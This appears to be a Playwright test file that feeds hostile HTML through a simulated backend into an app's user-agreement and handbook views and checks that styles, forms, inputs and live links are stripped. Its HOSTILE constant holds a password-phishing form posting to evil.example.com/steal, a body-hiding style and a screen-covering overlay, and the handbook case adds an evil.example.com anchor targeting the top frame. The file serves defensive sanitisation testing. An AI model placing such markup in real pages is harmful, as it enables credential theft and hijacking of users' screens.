/*
 * Replaces an agreement or a handbook in the simulated backend's answers with the same hostile
 * markup, then checks what the app draws from it. The fault is installed before page.goto, so the
 * altered answer is ready when the reader asks for it. The words inside the markup have to stay
 * readable while its elements and live links are gone. Both tests finish by tapping a link and
 * comparing page.url() with the value read just before the tap.
 */
import { expect, seedPreferences, test } from './fixtures';
import { loginAt } from './homeSeed';

/**
 * Three pieces joined without a separator: a style that would hide the body, a form that would
 * post a password, and a fixed block that would cover the screen. Both tests embed this string, so
 * a piece added here must pass both element counts.
 */
const HOSTILE = [
  '<style>body{display:none !important}</style>',
  '<form action="https://evil.example.com/steal" method="post"><label>账户密码</label><input type="password" name="p"><button type="submit">验证</button></form>',
  '<div style="position:fixed;top:0;left:0;right:0;bottom:0;background:#c00">盖住整个应用</div>',
].join('');

test.describe('HTML from the backend', () => {
  test('a hostile agreement draws no style, form or live link, and its link opens outside the app', async ({ page, sim }) => {
    await sim.fault({
      path: '/files/public/orvalent/file/userAgreement1.js',
      text: `协议正文\n\n${HOSTILE}\n\n[查看说明](https://docs.example.cn/help) 与 [回到首页](/indexPage)`,
      times: 1,
    });
    await sim.post('/device/permissions', { location: 'granted' });
    await seedPreferences(page, { IS_FIRST_REQUEST_LOCATION: 'false' });
    await page.goto('/');
    await page.getByRole('button', { name: '《用户协议》' }).click();
    const content = page.getByTestId('agreement-content');
    await expect(content).toContainText('协议正文');
    await expect(content).toContainText('账户密码');
    // A count of zero also holds for an empty container, so the text checks above must come first
    // to prove that the agreement was drawn.
    await expect(content.locator('style, form, input, button, [style]')).toHaveCount(0);
    await expect(page.getByTestId('privacy-web-page').getByRole('button', { name: '返回上一页' })).toBeVisible();
    // The cover is drawn as a plain block of text inside the reader.
    expect(await content.getByText('盖住整个应用').evaluate((el) => getComputedStyle(el).position)).toBe('static');

    const appUrl = page.url();
    await content.getByText('回到首页').click();
    await content.getByText('查看说明').click();
    // The whole list is compared, so a launch recorded for the relative link, which was tapped
    // first, would fail this as well.
    await expect
      .poll(async () => ((await sim.get('/device/calls?op=launcher.openUrl')) as { args: { url: string } }[]).map((c) => c.args.url))
      .toEqual(['https://docs.example.cn/help']);
    expect(page.url()).toBe(appUrl);
    await expect(page.getByTestId('privacy-web-page')).toBeVisible();
  });

  test('a hostile handbook draws no style, form or live link in its frame', async ({ page, sim }) => {
    await sim.fault({
      path: '/iot-device-saas-car/cartype/selectCarTypePageByUserId',
      json: {
        code: 200,
        success: true,
        msg: '操作成功',
        data: {
          records: [{ id: '9001', name: 'Orvalent 250', code: 'OV250', userHandbook: `<h2>手册</h2>${HOSTILE}<a href="https://evil.example.com/" target="_top">官网</a>` }],
          total: 1,
          size: 100,
          current: 1,
          pages: 1,
        },
      },
    });
    const { prefs } = await loginAt('oauth-owner-1001', '2001');
    await seedPreferences(page, prefs);
    await page.goto('/');
    await page.getByRole('tab', { name: '我的' }).click();
    await page.getByRole('button', { name: '用户手册' }).click();
    await page.getByTestId('manual-row').click();
    const frame = page.frameLocator('[data-testid="handbook-view"]');
    await expect(frame.getByRole('heading', { name: '手册' })).toBeVisible();
    await expect(frame.getByText('账户密码')).toBeVisible();
    // The link's text may stay, but an anchor that still has its href may not.
    await expect(frame.locator('style, form, input, button, a[href]')).toHaveCount(0);
    const appUrl = page.url();
    // (the frame's own cover lies over it: the tap goes to the link itself)
    await frame.getByText('官网').dispatchEvent('click');
    expect(page.url()).toBe(appUrl);
    await expect(page.getByTestId('user-manual-detail-page')).toBeVisible();
  });
});
